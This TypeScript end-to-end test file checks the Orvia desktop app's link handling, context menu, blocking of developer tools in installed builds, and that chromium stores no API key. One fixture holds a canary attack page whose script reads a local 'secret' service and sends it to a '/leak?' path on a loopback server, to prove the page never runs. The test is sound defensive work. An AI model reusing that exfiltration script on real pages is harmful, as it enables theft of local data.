// The desktop window under Xvfb with real X input: every way of opening a reply's link reaches the system's
// opener and no page of the link ever loads in the app's browser; the app's own context menu with its edit
// roles; reload and developer tools only in a development build; no API key in chromium's password store.
import { execFileSync } from "node:child_process";
import { existsSync, mkdirSync, mkdtempSync, readFileSync, symlinkSync, writeFileSync } from "node:fs";
import { createServer, type Server } from "node:http";
import { tmpdir } from "node:os";
import { join } from "node:path";
import Database from "better-sqlite3";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { privateTempDir } from "../../desktop/src/paths";
import type { ShellPage } from "../../desktop/src/shell";
import { chatReply, startChatCompletionsFake, type ChatFake } from "../fakes/chat-completions";
import {
  distDir,
  hasXvfb,
  removeHome,
  startDesktop,
  startXvfb,
  waitForApp,
  type DesktopFixture,
  windowWait,
  openAppWithProvider,
} from "./desktopHost";

/**
 * A fixed pause for checks that something does not happen, where there is no event to wait for.
 */
const sleep = (ms: number) => new Promise((r) => setTimeout(r, ms));

/** A loopback server that records the paths it is asked for and answers one fixed body. */
async function devtools(fixture: DesktopFixture): Promise<string[]> {
  // Developer tools appear among the browser's targets with a devtools: address, so an empty list
  // means that none are open.
  const { targetInfos } = await fixture.shell.connection()!.send("Target.getTargets");
  return targetInfos.map((t) => t.url).filter((url) => url.startsWith("devtools:"));
}

/**
 * The body is a function of the port because the system chooses the port at listen; it is called
 * for each request. Every path is answered with 200, so the list of requests, not the status,
 * tells what was loaded.
 */
async function server(
  body: (port: number) => string,
  type = "text/html",
): Promise<{ url: string; requests: string[]; close(): Promise<void> }> {
  // The caller gets this same array, so requests that arrive later show up in it without asking
  // again.
  const requests: string[] = [];
  const s: Server = createServer((req, res) => {
    requests.push(req.url ?? "");
    res.writeHead(200, { "content-type": type }).end(body((s.address() as { port: number }).port));
  });
  await new Promise<void>((r) => s.listen(0, "127.0.0.1", () => r()));
  return {
    url: `http://127.0.0.1:${(s.address() as { port: number }).port}`,
    requests,
    close: () => new Promise((r) => s.close(() => r())),
  };
}

// The tests run in order in one window. The link tests need the reply that their own beforeAll
// fetches, and the test that opens the developer tools comes last because it leaves them open.
describe.skipIf(!hasXvfb)("the app's pages in the desktop window under Xvfb", () => {
  let x: Awaited<ReturnType<typeof startXvfb>>;
  let home: string;
  let openai: ChatFake;
  let secret: Awaited<ReturnType<typeof server>>;
  let foreign: Awaited<ReturnType<typeof server>>;
  let app: DesktopFixture;
  let page: ShellPage;
  // The configuration and temporary folders lie under the test's home, so the browser's files go
  // away with it. It is a function because the display and the home are set only in beforeAll.
  const env = () => ({
    ...process.env,
    DISPLAY: x.display,
    XDG_CONFIG_HOME: join(home, "config"),
    TMPDIR: join(home, "tmp"),
  });
  const xdo = (...args: string[]) => execFileSync("xdotool", args, { env: env() });
  const js = <T>(expression: string) => page.evaluate<T>(expression, { userGesture: true });

  const until = windowWait(() => page, "desktop-pages");

  /** The screen point at the middle of the first element the expression finds. */
  function pointOf(element: string): Promise<{ x: number; y: number } | null> {
    // The window's side borders are taken as equal, and the whole height difference as lying above
    // the page. With screenX 10, outer width 1208, inner width 1200, left 100 and width 50, x is
    // 10 + 4 + 100 + 25 = 139. An element without width gives null, so nothing hidden is aimed at.
    return js(`(() => {
      const el = ${element};
      if (!el) return null;
      const r = el.getBoundingClientRect();
      if (!r.width) return null;
      return { x: Math.round(screenX + (outerWidth - innerWidth) / 2 + r.left + r.width / 2),
               y: Math.round(screenY + outerHeight - innerHeight + r.top + r.height / 2) };
    })()`);
  }
  // Waits until the element has a point on screen; the expression itself serves as the name in the
  // wait's message. It does not scroll, so the element must already be in view.
  const at = async (element: string) => (await until(element, () => pointOf(element), Boolean))!;
  // The menu lives in a shadow root, which a plain document.querySelector does not search, so each
  // lookup goes through the host element. The expression is undefined while no menu is open.
  const MENU = `document.querySelector("orvia-context-menu")?.shadowRoot`;
  // Null means that no menu is open, which the callers tell apart from a menu without buttons.
  // Only the first child node's text is read, so anything that follows the label in the button is
  // left out.
  const menuLabels = () =>
    js<string[] | null>(
      `${MENU} ? [...${MENU}.querySelectorAll("button")].map((b) => b.firstChild.textContent) : null`,
    );
  // Returns an expression for at() to evaluate, not an element. With the menu closed it searches
  // an empty list and finds nothing, so the wait goes on.
  const menuItem = (label: string) =>
    `[...(${MENU}?.querySelectorAll("button") ?? [])].find((b) => b.firstChild.textContent === ${JSON.stringify(label)})`;
  async function openMenuAt(element: string): Promise<string[]> {
    const p = await at(element);
    xdo("mousemove", String(p.x), String(p.y), "click", "3");
    // Waits for at least one label, since the host element may be in the page before its buttons
    // are.
    return (await until("the app's context menu", menuLabels, (l) => l !== null && l.length > 0))!;
  }
  async function chooseFromMenu(element: string, label: string): Promise<void> {
    await openMenuAt(element);
    // The item is located only after the menu has opened, because its place depends on where the
    // right click fell.
    const p = await at(menuItem(label));
    xdo("mousemove", String(p.x), String(p.y), "click", "1");
  }
  async function pageTargets(fixture: DesktopFixture): Promise<string[]> {
    const { targetInfos } = await fixture.shell.connection()!.send("Target.getTargets");
    return targetInfos.filter((t) => t.type === "page").map((t) => t.url.replace(/#.*/, ""));
  }

  beforeAll(async () => {
    x = await startXvfb();
    home = mkdtempSync(join(tmpdir(), "orvia-pages-"));
    mkdirSync(join(home, "tmp"));
    openai = await startChatCompletionsFake();
    // A local service that sends no cross-origin headers, and a page that would read it and report home.
    secret = await server(() => "the user's local secret", "text/plain");
    // If this page ever ran, it would ask for its image, read the local service and send the text
    // back to itself; each of these steps would leave a path in one of the two request lists.
    foreign = await server(
      () =>
        `<title>foreign</title><img src="/ran"><script>fetch(${JSON.stringify(secret.url + "/read")}).then((r) => r.text()).then((t) => fetch("/leak?" + encodeURIComponent(t)));</script>`,
    );
    app = await startDesktop({
      home,
      shell: { headless: false, env: env(), lockDir: privateTempDir(join(home, "tmp")) },
    });
    await waitForApp(app.host);
    page = app.host.mainWindow!.page;
    await openAppWithProvider(page, until, openai.url + "/v1");
    await until(
      "the composer",
      () => pointOf(`document.querySelector('textarea[aria-label="Message"]')`),
      Boolean,
    );
  }, 60000);

  afterAll(async () => {
    await app?.close();
    x?.stop();
    await openai?.close();
    await secret?.close();
    await foreign?.close();
    if (home) removeHome(home);
  });

  const COMPOSER = `document.querySelector('textarea[aria-label="Message"]')`;
  // A function, since the foreign server's address is known only after beforeAll; the composer's
  // expression above needs no such value.
  const LINK = () =>
    `document.querySelector('.message a[href="${foreign.url}/foreign"], a[href="${foreign.url}/foreign"]')`;

  // Clicks into the composer first, so the keys that follow land there, as they would for a user.
  async function typeInComposer(text: string): Promise<void> {
    const p = await at(COMPOSER);
    xdo("mousemove", String(p.x), String(p.y), "click", "1");
    xdo("type", "--delay", "10", text);
  }

  describe("a reply's link", () => {
    beforeAll(async () => {
      // The reply is queued before the question is sent. Waiting for the link afterwards means
      // that each case below finds it laid out on screen.
      openai.enqueue(chatReply({ content: `Read [the notes](${foreign.url}/foreign) first.` }));
      await typeInComposer("Where are the notes?");
      xdo("key", "Return");
      await at(LINK());
    });

    // The entries are added to the mouse move in a single xdotool run. A modifier key is released
    // in the same run, so it cannot stay down for the next case. Null stands for the way through
    // the context menu.
    it.each([
      ["a click", ["click", "1"]],
      ["a middle click", ["click", "2"]],
      ["a Ctrl+click", ["keydown", "ctrl", "click", "1", "keyup", "ctrl"]],
      ["a Shift+click", ["keydown", "shift", "click", "1", "keyup", "shift"]],
      ["the context menu's Open link in browser", null],
    ])("opened by %s goes to the system's browser and loads nowhere else", async (_way, input) => {
      // Emptied in place, because the opener keeps adding to this same array; each case then sees
      // its own openings alone.
      app.opener.opened.length = 0;
      if (input) {
        const p = await at(LINK());
        xdo("mousemove", String(p.x), String(p.y), ...input);
      } else {
        expect(await openMenuAt(LINK())).toEqual(["Open link in browser", "Copy link", "Inspect element"]);
        const p = await at(menuItem("Open link in browser"));
        xdo("mousemove", String(p.x), String(p.y), "click", "1");
      }
      await until(
        "the opener",
        () => app.opener.opened.length,
        (n) => n > 0,
      );
      // The wait above ends at the first opening. The pause leaves time for a second one, a new
      // tab or a request to the link to appear before the lists are compared.
      await sleep(600);
      expect(app.opener.opened).toEqual([`${foreign.url}/foreign`]);
      expect(await pageTargets(app)).toEqual(["https://app.orvia.invalid/"]);
      // The foreign page never ran: nothing of it was fetched, and the local service was never read.
      expect(foreign.requests).toEqual([]);
      expect(secret.requests).toEqual([]);
    });

    it("copies its address from the context menu", async () => {
      await chooseFromMenu(LINK(), "Copy link");
      // The copy finishes some time after the click, so the clipboard is read until it holds the
      // exact address.
      await until(
        "the link on the clipboard",
        () => js<string>("navigator.clipboard.readText()"),
        (t) => t === `${foreign.url}/foreign`,
      );
    });
  });

  it("edits the composer from the app's context menu: select all, cut and paste", async () => {
    await typeInComposer("menu text");
    // Reads the composer anew at each poll; the waits below use it to see when a menu command has
    // taken effect.
    const value = () => js<string>(`${COMPOSER}.value`);
    expect(await openMenuAt(COMPOSER)).toEqual([
      "Undo",
      "Redo",
      "Cut",
      "Copy",
      "Paste",
      "Select All",
      "Inspect element",
    ]);
    writeFileSync(
      join(process.env.ORVIA_SHOTS ?? "/tmp", "desktop-context-menu.png"),
      await page.capturePng(),
    );
    xdo("key", "Escape");
    // The old menu has to be gone first, or the next openMenuAt could return the labels of this
    // one.
    await until("the menu closed", menuLabels, (l) => l === null);
    await chooseFromMenu(COMPOSER, "Select All");
    // "menu text" has nine characters, so a selection of length 9 covers all of it. The length is
    // compared as a string because the page returns it as one.
    await until(
      "the whole text selected",
      () => js<string>(`String(${COMPOSER}.selectionEnd - ${COMPOSER}.selectionStart)`),
      (n) => n === "9",
    );
    await chooseFromMenu(COMPOSER, "Cut");
    await until("the text cut", value, (v) => v === "");
    await chooseFromMenu(COMPOSER, "Paste");
    // The cut left the composer empty, so the text can come back only from the clipboard, which
    // shows that both commands reached it.
    await until("the text pasted back", value, (v) => v === "menu text");
  });

  it("reloads with Ctrl+R in a development build", async () => {
    // A property on window lasts as long as its document. After a real reload the new window lacks
    // it, while a mere change of route would keep it.
    await js("window.__sameDocument = true");
    const p = await at(COMPOSER);
    xdo("mousemove", String(p.x), String(p.y), "click", "1", "key", "ctrl+r");
    await until("the reload", () => js<boolean>("window.__sameDocument !== true"), Boolean);
    // The next test needs a running app, so this one ends only when the reloaded page is ready.
    await waitForApp(app.host);
  });

  it("opens the developer tools with F12 in a development build", async () => {
    const p = await at(COMPOSER);
    xdo("mousemove", String(p.x), String(p.y), "click", "1", "key", "F12");
    await until(
      "the developer tools",
      () => devtools(app),
      (urls) => urls.length === 1,
    );
  });
});

// The same kind of window with the host told that it is not a development build. The last test
// quits the app to read the browser's files, so tests that need the window must come before it.
describe.skipIf(!hasXvfb)("an installed build's window under Xvfb", () => {
  let x: Awaited<ReturnType<typeof startXvfb>>;
  let home: string;
  let openai: ChatFake;
  let app: DesktopFixture;
  let page: ShellPage;
  const env = () => ({
    ...process.env,
    DISPLAY: x.display,
    XDG_CONFIG_HOME: join(home, "config"),
    TMPDIR: join(home, "tmp"),
  });
  const xdo = (...args: string[]) => execFileSync("xdotool", args, { env: env() });
  const js = <T>(expression: string) => page.evaluate<T>(expression, { userGesture: true });
  // The browser's default profile, where the last test reads the password store and the
  // preferences. It is a function because the host exists only after beforeAll.
  const profile = () => join(app.host.userData, "browser", "Default");
  // isDev turns off the development behaviour, and appDir names the folder that beforeAll has to
  // fill before this is called.
  async function installed(): Promise<DesktopFixture> {
    const fixture = await startDesktop({
      home,
      shell: { headless: false, env: env(), lockDir: privateTempDir(join(home, "tmp")) },
      host: { isDev: false, appDir: join(home, "app") },
    });
    await waitForApp(fixture.host);
    return fixture;
  }

  const until = windowWait(() => page, "desktop-installed");
  // Unlike its namesake in the suite above, this one waits by itself and scrolls the element into
  // view before measuring, since form fields can lie below the visible part. The nearest setting
  // leaves an element that is already visible where it is.
  async function pointOf(element: string): Promise<{ x: number; y: number }> {
    return (await until(
      element,
      () =>
        js<{ x: number; y: number } | null>(`(() => {
          const el = ${element};
          if (!el) return null;
          el.scrollIntoView({ block: "nearest" });
          const r = el.getBoundingClientRect();
          if (!r.width) return null;
          return { x: Math.round(screenX + (outerWidth - innerWidth) / 2 + r.left + r.width / 2),
                   y: Math.round(screenY + outerHeight - innerHeight + r.top + r.height / 2) };
        })()`),
      Boolean,
    ))!;
  }
  // Matches the start of either the aria-label or the trimmed text and takes the first such button
  // in the document.
  const button = (name: string) =>
    `[...document.querySelectorAll("button")].find((b) => [b.getAttribute("aria-label") ?? "", b.textContent].some((t) => t.trim().startsWith(${JSON.stringify(name)})))`;
  // Looks for an input whose aria-label starts with the name, then for a label with that text and
  // takes the control it belongs to. JSON.stringify also supplies the quotes that the attribute
  // selector needs.
  const field = (name: string) =>
    `(document.querySelector('input[aria-label^=${JSON.stringify(name)}]') ?? [...document.querySelectorAll("label")].find((l) => l.textContent.trim().startsWith(${JSON.stringify(name)}))?.control)`;
  const click = async (element: string) => {
    const p = await pointOf(element);
    xdo("mousemove", String(p.x), String(p.y), "click", "1");
  };

  beforeAll(async () => {
    x = await startXvfb();
    home = mkdtempSync(join(tmpdir(), "orvia-installed-"));
    mkdirSync(join(home, "tmp"));
    openai = await startChatCompletionsFake();
    // An installed build serves the client from its app folder.
    mkdirSync(join(home, "app"));
    // The host looks for the client in dist under its app folder, so the link to the built files
    // has to be there before the app starts.
    symlinkSync(distDir(), join(home, "app", "dist"));
    app = await installed();
    await waitForApp(app.host);
    page = app.host.mainWindow!.page;
  }, 60000);

  afterAll(async () => {
    // The last test quits the app itself.
    if (app?.shell.windows().length) await app.close();
    x?.stop();
    await openai?.close();
    if (home) removeHome(home);
  });

  it("keeps Ctrl+R, F12 and Ctrl+Shift+I from reloading or opening the developer tools", async () => {
    await js("window.__sameDocument = true");
    // A click into the page gives the window the keyboard focus; without it the shortcuts might
    // reach nothing and the test would pass for the wrong reason.
    await click(`document.querySelector("#root")`);
    for (const key of ["ctrl+r", "ctrl+shift+r", "F5", "F12", "ctrl+shift+i"]) xdo("key", key);
    // A reload or a tools window would take a moment to appear, so the checks come after a pause.
    await sleep(800);
    expect(await js("window.__sameDocument")).toBe(true);
    expect(await devtools(app)).toEqual([]);
    // Any other way in (chromium's window menu, here the protocol's own command) closes as it opens.
    const c = app.shell.connection()!;
    const { targetInfos } = await c.send("Target.getTargets");
    const appTarget = targetInfos.find((t) => t.type === "page")!.targetId;
    await c.send("Target.openDevTools", { targetId: appTarget });
    // The tools may show briefly after the command, so the test looks only at what is left once
    // the pause is over.
    await sleep(800);
    expect(await devtools(app)).toEqual([]);
  });

  it("shows no Inspect element in its context menu", async () => {
    // The test adds a link of its own, fixed in place and above everything else, so the right
    // click hits it whatever screen the app is showing.
    await js(
      `(() => { const a = document.createElement("a"); a.id = "probe-link"; a.href = "https://example.com/x"; a.textContent = "a link"; a.style.cssText = "position:fixed;left:200px;top:200px;z-index:9999"; document.body.append(a); })()`,
    );
    const p = await pointOf(`document.querySelector("#probe-link")`);
    xdo("mousemove", String(p.x), String(p.y), "click", "3");
    const labels = await until(
      "the app's context menu",
      () =>
        js<string[] | null>(
          `document.querySelector("orvia-context-menu")?.shadowRoot ? [...document.querySelector("orvia-context-menu").shadowRoot.querySelectorAll("button")].map((b) => b.firstChild.textContent) : null`,
        ),
      (l) => l !== null,
    );
    // The same entries as for a reply's link in a development build, without the last one.
    expect(labels).toEqual(["Open link in browser", "Copy link"]);
    xdo("key", "Escape");
  });

  it("adds a provider without chromium offering to save the key, and its password store stays empty", async () => {
    // The entry is written straight to storage and the page is then loaded again, so that the app
    // starts with it in place.
    await js(`localStorage.setItem("orvia.local.v1", JSON.stringify({ onboardingDone: true }))`);
    await page.load("https://app.orvia.invalid/");
    // Kept as an expression and evaluated on each use, since the button appears only after the
    // provider dialog has opened.
    const custom = `[...document.querySelectorAll("button")].find((b) => b.textContent.includes("Custom endpoint"))`;
    // The first click may land while the welcome screen still settles; it is given again until it opens.
    for (let i = 0; i < 10 && !(await js<boolean>(`!!${custom}`)); i++) {
      // At most ten clicks with 300 ms after each, ending as soon as the custom endpoint button
      // exists. If it never comes, the click after the loop waits for it and reports the failure.
      await click(
        `[...document.querySelectorAll(".welcome button")].find((b) => b.textContent.trim() === "Add a provider")`,
      );
      await sleep(300);
    }
    await click(custom);
    await click(field("Base URL"));
    // The field may hold an address already, so its content is selected and deleted before the
    // fake's address is typed.
    xdo("key", "ctrl+a", "BackSpace");
    xdo("type", "--delay", "5", `${openai.url}/v1`);
    // The label may or may not carry the optional mark, so both forms are accepted.
    await click(
      `document.querySelector('input[aria-label="API key (optional)"], input[aria-label="API key"]')`,
    );
    xdo("type", "--delay", "5", "sk-test-0123456789abcdef");
    await click(button("Add provider"));
    await until(
      "the provider added",
      () => js<boolean>(`document.body.innerText.includes("Connected.")`),
      Boolean,
    );
    // A save bubble would come up after the form is sent, so it gets time to appear before the
    // capture and the click.
    await sleep(1500);
    writeFileSync(
      join(process.env.ORVIA_SHOTS ?? "/tmp", "desktop-provider-added.png"),
      await page.capturePng(),
    );
    // Where chromium shows its "Save password?" bubble, its Save button: pressed as a user would, had it
    // been offered.
    const save = await js<{ x: number; y: number }>("({ x: screenX + outerWidth - 71, y: screenY + 298 })");
    // The point is measured from the window's top right corner: with screenX 0 and an outer width
    // of 1280, x is 1209. If no bubble is open, the click lands on whatever lies there and nothing
    // is saved.
    xdo("mousemove", String(save.x), String(save.y), "click", "1");
    await sleep(500);
    // Chromium writes its stores on its own schedule; the quit flushes them.
    await app.close();
    // The password store is an SQLite file. If the browser never created it, the count is taken as
    // 0; otherwise it is opened read-only, so the check cannot change what it counts.
    const store = join(profile(), "Login Data");
    const rows = existsSync(store)
      ? (
          new Database(store, { readonly: true }).prepare("SELECT count(*) AS n FROM logins").get() as {
            n: number;
          }
        ).n
      : 0;
    expect(rows).toBe(0);
    const prefs = JSON.parse(readFileSync(join(profile(), "Preferences"), "utf8"));
    // An empty store alone could mean that the click above missed its button, so the two
    // preferences that govern saving passwords must be off as well.
    expect(prefs.credentials_enable_service).toBe(false);
    expect(prefs.profile.password_manager_enabled).toBe(false);
  });
});
